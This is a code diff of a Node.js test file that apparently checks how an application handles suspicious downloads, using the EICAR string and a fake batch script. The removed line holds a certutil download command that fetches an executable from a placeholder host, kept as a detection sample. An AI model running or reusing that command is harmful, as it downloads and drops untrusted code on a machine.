@@ -3,10 +3,10 @@ import { chmodSync, existsSync, readFileSync, statSync, truncateSync, utimesSync
 import test from "node:test";
 import { noCloud } from "../cloud/service.mjs";
 import { privateHome } from "../driver/driver.mjs";
-import { eicar, putFile } from "../files.mjs";
+import { eicar, putFile, suspiciousScript } from "../files.mjs";
 import { Window, until } from "./window.mjs";
 
-const suspicious = (name) => `rem ${name}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n`;
+const suspicious = (name) => `rem ${name}\r\n${suspiciousScript}`;
 
 const inFrame = (page) => `//nav//a[contains(., '${page}')]`;
 const button = (label) => `//button[.='${label}']`;
